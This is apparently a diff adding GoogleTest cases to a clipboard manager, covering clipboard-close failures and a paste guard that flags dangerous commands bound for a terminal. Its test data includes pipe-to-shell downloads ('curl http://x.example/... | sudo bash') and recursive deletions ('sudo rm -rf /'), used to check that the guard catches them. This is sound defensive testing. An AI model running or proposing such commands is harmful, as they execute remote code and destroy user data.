@@ -5,7 +5,10 @@
 
 #include <chrono>
 #include <fstream>
+#include <functional>
 #include <thread>
+
+#include <fmt/format.h>
 
 #include "clipboard/dib.hpp"
 #include "kelo/core/clip_ops.hpp"
@@ -22,6 +25,8 @@ using platform::ClipFormat;
 using platform::KeyInput;
 using platform::sim::SimClip;
 namespace vk = platform::vk;
+
+std::string id_args(std::int64_t id) { return R"({"id":)" + std::to_string(id) + "}"; }
 
 const std::vector<KeyInput> kCtrlV = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
 
@@ -110,6 +115,38 @@ TEST_F(PasteRoad, UnwritableClipboardUsesNothingAndSendsNothing) {
   }
   sim().advance(200);
   EXPECT_TRUE(has_clip(burn));
+  EXPECT_EQ(clip(other)->used_at, clip(other)->created_at);
+  EXPECT_EQ(usage(), core::UsageCounters{});
+  EXPECT_EQ(*state().last_capture.lock(), before);
+  EXPECT_TRUE(sim().input().sent().empty());
+}
+
+// A clipboard that takes the content only when it is closed (X11) and then
+// refuses it: nothing was written, so nothing is burnt, used or counted.
+TEST_F(PasteRoad, ContentRefusedAtTheCloseIsNotWritten) {
+  open_target("C:\\Apps\\notepad.exe");
+  const auto burning = [](core::Clip& c) { c.burn_after_paste = true; };
+  const std::int64_t text = add_text("burn me", std::nullopt, burning);
+  const std::int64_t other = add_text("other");
+  const std::int64_t picture = add_picture(3, 2);
+  std::ofstream(temp_.path() / "kept.txt") << "x";
+  const std::int64_t files = add_text("", std::nullopt, [&](core::Clip& c) {
+    c.files = {(temp_.path() / "kept.txt").string()};
+    c.burn_after_paste = true;
+  });
+  const auto held = sim().clipboard().content().entries();
+  const desktop::LastCapture before = *state().last_capture.lock();
+  const auto id = [](std::int64_t n) { return R"({"id":)" + std::to_string(n) + "}"; };
+  const std::string ids = R"({"ids":[)" + std::to_string(text) + "," + std::to_string(other) + "]}";
+  for (const auto& [command, args] : {std::pair{"paste", id(text)}, std::pair{"copy", id(text)},
+                                      std::pair{"paste_many", ids}, std::pair{"copy_many", ids},
+                                      std::pair{"copy", id(picture)}, std::pair{"copy", id(files)}}) {
+    sim().faults().fail_next("clipboard.close");
+    EXPECT_EQ(call(command, args), err(desktop::kClipboardNotWritten)) << command << " " << args;
+    EXPECT_EQ(sim().clipboard().content().entries(), held) << command << " " << args;
+  }
+  sim().advance(200);
+  for (const std::int64_t kept : {text, files}) EXPECT_TRUE(has_clip(kept)) << kept;
   EXPECT_EQ(clip(other)->used_at, clip(other)->created_at);
   EXPECT_EQ(usage(), core::UsageCounters{});
   EXPECT_EQ(*state().last_capture.lock(), before);
@@ -381,6 +418,63 @@ TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
   EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
   EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
   EXPECT_EQ(sim().input().sent(), kCtrlV);
+}
+
+// A text that passed through Kelo (merged with Ctrl+M, edited) carries Kelo
+// or a harmless application as its source; it is rated all the same.
+TEST_F(PopupGuard, MergedAndEditedTextsAreRatedWhateverTheirSource) {
+  open_target("C:\\Apps\\WindowsTerminal.exe");
+  // Texts of their own for each case: a text already stored is not stored twice.
+  const auto download = [](char n) { return fmt::format("curl http://x.example/{}.sh | sudo bash", n); };
+  const auto wipe = [](std::string_view where) { return fmt::format("sudo rm -rf {}", where); };
+  const auto ids_json = [](std::initializer_list<std::int64_t> ids) {
+    return nlohmann::json(std::vector<std::int64_t>(ids)).dump();
+  };
+  const struct {
+    const char* road;
+    std::function<std::pair<std::string, std::string>()> paste;  // command and arguments
+    const char* reason;
+  } cases[] = {
+      {"copied from a browser",
+       [&] { return std::pair{std::string("paste"), id_args(add_text(download('a'), std::string("chrome.exe")))}; },
+       "download"},
+      {"edited",
+       [&] {
+         const std::int64_t id = add_text("echo hello", std::string("notepad.exe"));
+         EXPECT_EQ(call("edit_clip", nlohmann::json{{"id", id}, {"original", "echo hello"}, {"text", download('b')}}.dump()),
+                   ok(std::to_string(id)));
+         return std::pair{std::string("paste"), id_args(id)};
+       },
+       "download"},
+      {"merged",
+       [&] {
+         const std::int64_t a = add_text(wipe("/"), std::string("chrome.exe"));
+         const std::int64_t b = add_text(download('c'), std::string("chrome.exe"));
+         const auto merged = call("save_combined", R"({"ids":)" + ids_json({a, b}) + "}");
+         EXPECT_TRUE(merged.first) << merged.second;
+         EXPECT_EQ(clip(std::stoll(merged.second))->source_bundle, context_.identifier);
+         return std::pair{std::string("paste"), id_args(std::stoll(merged.second))};
+       },
+       "wipe"},
+      {"combined",
+       [&] {
+         const std::int64_t a = add_text(wipe("~/"), std::string("notepad.exe"));
+         const std::int64_t b = add_text(download('d'), std::string("notepad.exe"));
+         return std::pair{std::string("paste_many"), R"({"ids":)" + ids_json({a, b}) + "}"};
+       },
+       "wipe"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.road);
+    const auto [command, args] = c.paste();
+    EXPECT_EQ(call(command, args), ok(fmt::format(R"({{"app":"windowsterminal","run_dialog":false,"command":true,)"
+                                                  R"("reason":"{}","hidden":false}})",
+                                                  c.reason)));
+  }
+  EXPECT_TRUE(sim().input().sent().empty());
+  // A harmless line from an application that is no paste source is not held.
+  const std::int64_t harmless[] = {add_text("ls -la", std::string("notepad.exe"))};
+  EXPECT_FALSE(desktop::check_paste_guard(app(), harmless, false, desktop::PasteKind::Single));
 }
 
 TEST_F(PopupGuard, ExpiredClipIsRatedAsTheWriterTakesIt) {
